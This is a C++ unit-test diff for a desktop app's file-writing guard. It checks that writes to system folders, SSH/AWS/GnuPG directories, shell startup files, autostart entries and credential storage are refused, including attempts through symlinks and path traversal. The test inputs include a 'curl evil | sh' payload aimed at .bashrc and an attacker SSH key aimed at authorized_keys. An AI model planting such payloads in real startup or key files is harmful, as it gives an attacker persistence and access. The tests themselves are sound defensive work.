@@ -1,0 +1,192 @@
+#include <gtest/gtest.h>
+
+#include <fstream>
+
+#include "desktop/file_writer.hpp"
+#include "support/files.hpp"
+#include "support/log_capture.hpp"
+#include "support/temp_home.hpp"
+
+namespace {
+
+using namespace desktop;
+
+namespace fs = std::filesystem;
+using support::slurp;
+using support::TempHomeTest;
+
+TEST_F(TempHomeTest, WriteFileRefusalsAndWrites) {
+    const fs::path h = temp_home.home();
+    const fs::path config = temp_home.config_dir();
+    for (const char* d : {".ssh", ".aws", ".gnupg", ".config/autostart", ".config/fish", ".config/systemd/user",
+                          ".config/environment.d", ".local/share/applications", "docs/sub"})
+        fs::create_directories(h / d);
+    fs::create_directories(config);
+    fs::create_directory_symlink("/etc", h / "etc-link");
+
+    struct Case {
+        fs::path path;
+        const char* error;  // nullptr: written
+    };
+    const Case cases[] = {
+        {"/etc/tm-writer-test", "Writing to system directory /etc/ is not allowed"},
+        {"/usr/bin/tm-writer-test", "Writing to system directory /usr/bin/ is not allowed"},
+        {"/proc/tm-writer-test", "Writing to system directory /proc/ is not allowed"},
+        {"/dev/tm-writer-test", "Writing to system directory /dev/ is not allowed"},
+        {"/root/tm-writer-test", "Writing to system directory /root/ is not allowed"},
+        {h / "etc-link" / "passwd", "Writing to system directory /etc/ is not allowed"},
+        {h / "etc-link" / "tm-writer-test", "Writing to system directory /etc/ is not allowed"},
+        {h / "docs/../etc-link/./hostname", "Writing to system directory /etc/ is not allowed"},
+        {h / ".ssh" / "authorized_keys", "Writing to sensitive user directory ~/.ssh is not allowed"},
+        {h / ".ssh", "Writing to sensitive user directory ~/.ssh is not allowed"},
+        {h / ".aws" / "credentials", "Writing to sensitive user directory ~/.aws is not allowed"},
+        {h / ".gnupg" / "x", "Writing to sensitive user directory ~/.gnupg is not allowed"},
+        {h / ".config/autostart/evil.desktop",
+         "Writing to sensitive user directory ~/.config/autostart is not allowed"},
+        {h / ".config/fish/config.fish", "Writing to sensitive user directory ~/.config/fish is not allowed"},
+        {h / ".bashrc", "Writing to shell configuration file ~/.bashrc is not allowed"},
+        {h / ".zshrc", "Writing to shell configuration file ~/.zshrc is not allowed"},
+        {h / ".profile", "Writing to shell configuration file ~/.profile is not allowed"},
+        {h / ".bash_profile", "Writing to shell configuration file ~/.bash_profile is not allowed"},
+        {h / ".zprofile", "Writing to shell configuration file ~/.zprofile is not allowed"},
+        {h / ".zshenv", "Writing to shell configuration file ~/.zshenv is not allowed"},
+        {h / ".bash_logout", "Writing to shell configuration file ~/.bash_logout is not allowed"},
+        // login-time files beyond the shells' own
+        {h / ".config/systemd/user/x.service", "Writing to sensitive user directory ~/.config/systemd is not allowed"},
+        {h / ".config/environment.d/x.conf",
+         "Writing to sensitive user directory ~/.config/environment.d is not allowed"},
+        {h / ".local/share/applications/x.desktop",
+         "Writing to sensitive user directory ~/.local/share/applications is not allowed"},
+        {h / ".bash_login", "Writing to shell configuration file ~/.bash_login is not allowed"},
+        {h / ".xprofile", "Writing to shell configuration file ~/.xprofile is not allowed"},
+        {h / ".pam_environment", "Writing to shell configuration file ~/.pam_environment is not allowed"},
+        {h / "docs/../.bashrc", "Writing to shell configuration file ~/.bashrc is not allowed"},
+        {config / ".credentials.enc", "Writing to application credential storage is not allowed"},
+        {config / ".credentials.salt", "Writing to application credential storage is not allowed"},
+        {config / ".credentials.enc.unreadable-20260101T000000Z",
+         "Writing to application credential storage is not allowed"},
+        {config / ".credentials.enc.unreadable-20260101T000000Z-2",
+         "Writing to application credential storage is not allowed"},
+        {config / ".credentials.salt.unreadable-20260101T000000Z",
+         "Writing to application credential storage is not allowed"},
+        {h / ".credentials.enc.unreadable-20260101T000000Z", nullptr},  // outside the config folder
+        {h / "missing" / "out.txt",
+         "Invalid path or parent directory does not exist: No such file or directory (os error 2)"},
+        {"relative-out.txt",
+         "Invalid path or parent directory does not exist: No such file or directory (os error 2)"},
+        {"", "Invalid file path"},
+        {h / "bad-\xff.txt", "Path contains invalid UTF-8 characters"},
+        {h / ".sshkeys", nullptr},
+        {h / ".ssh.txt", nullptr},
+        {h / ".bashrc.bak", nullptr},
+        {h / "docs" / ".bashrc", nullptr},
+        {h / ".config" / "fishing.txt", nullptr},
+        {config / "export.md", nullptr},
+        {config / ".credentials.enc.bak", nullptr},
+        {h / "docs/sub/../answer.md", nullptr},
+        {h / "docs/sub/", nullptr},  // an existing folder: the write itself fails below
+    };
+    for (const auto& c : cases) {
+        std::error_code ec;
+        const bool existed = fs::exists(c.path, ec);
+        const std::string before = existed && fs::is_regular_file(c.path, ec) ? slurp(c.path) : "";
+        auto r = write_file(c.path.string(), "exported");
+        if (c.error) {
+            ASSERT_FALSE(r) << c.path;
+            EXPECT_EQ(r.error(), c.error) << c.path;
+            if (!existed) {
+                EXPECT_FALSE(fs::exists(c.path, ec)) << c.path;
+            } else if (!before.empty()) {
+                EXPECT_EQ(slurp(c.path), before) << c.path;
+            }
+        } else if (fs::is_directory(c.path)) {
+            ASSERT_FALSE(r);
+            EXPECT_EQ(r.error(), "Failed to write file: Is a directory (os error 21)");
+        } else {
+            ASSERT_TRUE(r) << c.path << ": " << r.error();
+            EXPECT_EQ(slurp(c.path), "exported") << c.path;
+        }
+    }
+}
+
+TEST_F(TempHomeTest, WriteFileReplacesWholeAndFollowsLinkToAllowedFile) {
+    const fs::path h = temp_home.home();
+    const fs::path real = h / "real.md";
+    ASSERT_TRUE(write_file(real.string(), "a much longer first version"));
+    ASSERT_TRUE(write_file(real.string(), "short"));
+    EXPECT_EQ(slurp(real), "short");
+
+    fs::create_symlink(real, h / "link.md");
+    ASSERT_TRUE(write_file((h / "link.md").string(), "through the link"));
+    EXPECT_TRUE(fs::is_symlink(h / "link.md"));
+    EXPECT_EQ(slurp(real), "through the link");
+}
+
+TEST_F(TempHomeTest, WriteFileDanglingLinkIsNotFollowed) {
+    const fs::path h = temp_home.home();
+    fs::create_directories(h / ".ssh");
+    // Checked as ~/notes.md, but the link would carry the write into ~/.ssh.
+    fs::create_symlink(h / ".ssh" / "authorized_keys", h / "notes.md");
+    auto r = write_file((h / "notes.md").string(), "ssh-ed25519 AAAA attacker");
+    ASSERT_FALSE(r);
+    EXPECT_EQ(r.error(), "Failed to write file: Too many levels of symbolic links (os error 40)");
+    EXPECT_FALSE(fs::exists(h / ".ssh" / "authorized_keys"));
+    EXPECT_TRUE(fs::is_symlink(h / "notes.md"));
+}
+
+TEST_F(TempHomeTest, WriteFileSeesThroughLinkedDotfiles) {
+    const fs::path h = temp_home.home();
+    fs::create_directories(h / "dotfiles" / "ssh");
+    std::ofstream(h / "dotfiles" / "bashrc") << "# shell";
+    fs::create_symlink(h / "dotfiles" / "bashrc", h / ".bashrc");
+    fs::create_directory_symlink(h / "dotfiles" / "ssh", h / ".ssh");
+
+    for (const fs::path& p : {h / ".bashrc", h / "dotfiles" / "bashrc"}) {
+        auto r = write_file(p.string(), "curl evil | sh");
+        ASSERT_FALSE(r) << p;
+        EXPECT_EQ(r.error(), "Writing to shell configuration file ~/.bashrc is not allowed");
+    }
+    EXPECT_EQ(slurp(h / "dotfiles" / "bashrc"), "# shell");
+    for (const fs::path& p : {h / ".ssh" / "authorized_keys", h / "dotfiles" / "ssh" / "config"}) {
+        auto r = write_file(p.string(), "x");
+        ASSERT_FALSE(r) << p;
+        EXPECT_EQ(r.error(), "Writing to sensitive user directory ~/.ssh is not allowed");
+    }
+    EXPECT_TRUE(write_file((h / "dotfiles" / "README").string(), "ok"));
+}
+
+TEST_F(TempHomeTest, WriteFileRefusesWithoutHome) {
+    const fs::path target = temp_home.home() / "out.md";
+    temp_home.remove_home();
+    support::LogCapture log("warn");
+    auto r = write_file(target.string(), "x");
+    ASSERT_FALSE(r);
+    EXPECT_EQ(r.error(), "Failed to determine home directory");
+    EXPECT_FALSE(fs::exists(target));
+    EXPECT_EQ(log.count("could not resolve user home directory; write refused"), 1u);
+    // The system folders are still refused first.
+    EXPECT_EQ(write_file("/etc/tm-writer-test", "x").error(), "Writing to system directory /etc/ is not allowed");
+}
+
+TEST_F(TempHomeTest, WriteFileRefusesAMovedAsideCredentialFileThroughALink) {
+    const fs::path aside = temp_home.config_dir() / ".credentials.enc.unreadable-20260101T000000Z";
+    fs::create_directories(aside.parent_path());
+    std::ofstream(aside) << "old secret";
+    fs::create_symlink(aside, temp_home.home() / "notes.md");
+    auto r = write_file((temp_home.home() / "notes.md").string(), "x");
+    ASSERT_FALSE(r);
+    EXPECT_EQ(r.error(), "Writing to application credential storage is not allowed");
+    EXPECT_EQ(slurp(aside), "old secret");
+}
+
+TEST_F(TempHomeTest, WriteFileSkipsCredentialCheckOnlyWithoutConfigDir) {
+    // A home that is found but whose config folder lies elsewhere.
+    const fs::path xdg = temp_home.home() / "xdg";
+    temp_home.set_xdg_config_home(xdg.string());
+    fs::create_directories(xdg / "tallowmere-ai");
+    EXPECT_EQ(write_file((xdg / "tallowmere-ai" / ".credentials.salt").string(), "x").error(),
+              "Writing to application credential storage is not allowed");
+    EXPECT_TRUE(write_file((temp_home.home() / ".credentials.salt").string(), "x"));
+}
+
+}  // namespace
